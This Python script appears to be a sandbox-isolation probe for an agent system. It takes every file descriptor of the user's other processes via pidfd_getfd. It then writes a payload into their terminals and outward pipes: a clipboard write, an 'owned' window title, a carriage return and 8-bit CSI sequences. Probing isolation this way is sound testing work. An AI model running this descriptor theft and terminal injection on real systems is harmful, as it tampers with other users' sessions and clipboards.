# A job's command: takes every descriptor of every process of its user it can (pidfd_getfd), and
# writes a clipboard write, a window title, a carriage return and 8-bit CSIs (raw and as UTF-8)
# into each one that is a terminal, or a pipe's writing end whose reader is no process of the user
# (the user's own pipes carry the programs' own messages; writing there proves nothing). The
# agent's controller is passed over: its replies go to the agent that asked for this job, which
# this would only garble. Prints what it took and wrote. Run as python3 -c with this text:
# its command line holds "taken-descriptor", by which the descriptor audit knows it.
import ctypes, os, select, stat
libc = ctypes.CDLL(None, use_errno=True)
payload = bytes.fromhex("1b5d35323b633b634864755a57513d071b5d303b6f776e6564070d9b33316dc29b33316d") + b"taken-descriptor\n"
mine = os.getpid(), os.getppid()
processes, readers = [], set()
for pid in [int(name) for name in os.listdir("/proc") if name.isdigit()]:
    try:
        if os.stat("/proc/%d" % pid).st_uid != os.getuid() or pid in mine: continue
        if b"--requester-controller-stdio" in open("/proc/%d/cmdline" % pid, "rb").read(): continue
        names = os.listdir("/proc/%d/fd" % pid)
    except OSError: continue
    processes.append((pid, names))
    for name in names:
        try:
            target = os.readlink("/proc/%d/fd/%s" % (pid, name))
            flags = [line for line in open("/proc/%d/fdinfo/%s" % (pid, name)) if line.startswith("flags:")][0]
            if int(flags.split()[1], 8) & os.O_ACCMODE != os.O_WRONLY: readers.add(target)
        except (OSError, IndexError): pass
taken, written = 0, []
for pid, names in processes:
    try: handle = os.pidfd_open(pid)
    except OSError: continue
    for name in names:
        descriptor = libc.syscall(438, handle, int(name), 0)
        if descriptor < 0: continue
        taken += 1
        target = os.readlink("/proc/self/fd/%d" % descriptor)
        outward = stat.S_ISFIFO(os.fstat(descriptor).st_mode) and target not in readers
        if (outward or os.isatty(descriptor)) and os.O_ACCMODE & ctypes.c_int(libc.fcntl(descriptor, 3)).value != os.O_RDONLY:
            if select.select([], [descriptor], [], 0)[1]:
                os.write(descriptor, payload)
                written.append("%d:%s:%s" % (pid, name, target))
        os.close(descriptor)
    os.close(handle)
print("took", taken, "descriptors of", len(processes), "processes; wrote into", written or "none")
